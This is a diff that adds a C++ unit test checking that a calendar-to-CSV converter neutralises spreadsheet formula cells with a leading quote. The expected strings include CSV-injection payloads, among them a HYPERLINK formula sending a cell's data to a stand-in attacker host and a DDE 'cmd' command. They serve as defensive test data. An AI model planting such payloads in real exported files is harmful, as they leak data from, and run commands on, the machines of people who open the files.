@@ -99,6 +99,27 @@ TEST(SeriesConvert, every_format_keeps_times_zones_texts_and_recurrences_as_the_
     }
 }
 
+// formula_cells.ics: texts a spreadsheet would run as formulas (a sum, a link that sends another cell away, a command)
+// beside texts that only hold such characters further in. The reader refuses any cell that begins with a formula
+// character and compares every text, its guard taken off, with the source.
+TEST(FormulaCells, cells_a_spreadsheet_would_run_get_a_leading_quote_and_nothing_else_changes) {
+    const std::string input = testing::testdata_file("formula_cells.ics");
+    ScratchFolder scratch;
+    const fs::path out_dir = scratch.path() / "csv";
+    auto run =
+        testing::run_engine(testing::convert_arguments(input, "csv", out_dir.string()), scratch.path() / "appdata");
+    ASSERT_EQ(run.exit_code, 0) << run.out;
+    auto check = testing::read_back("csv", (out_dir / "formula_cells.csv").string(), {input});
+    EXPECT_EQ(check.exit_code, 0) << check.out << check.err;
+    EXPECT_EQ(check.out, "ok 3\n");
+    const std::string csv = read_file(out_dir / "formula_cells.csv");
+    for (const std::string guarded : {"\"'=HYPERLINK(\"\"http://attacker.invalid/?d=\"\"&B2,\"\"Open\"\")\"", ",'=2+3,",
+                                      "\"'-2+3\nsecond line\"", ",'@SUM(A1),", "'+cmd|' /C calc'!A0,", ",'@home,",
+                                      ",\"a = b, x-y + z @ noon\",", "\r\nPlain 2+3=5,", ",Room -1,"}) {
+        EXPECT_NE(csv.find(guarded), std::string::npos) << guarded << " in\n" << csv;
+    }
+}
+
 class HostileConvert : public ::testing::Test {
   protected:
     std::string hostile() const { return testing::testdata_file("hostile.ics"); }
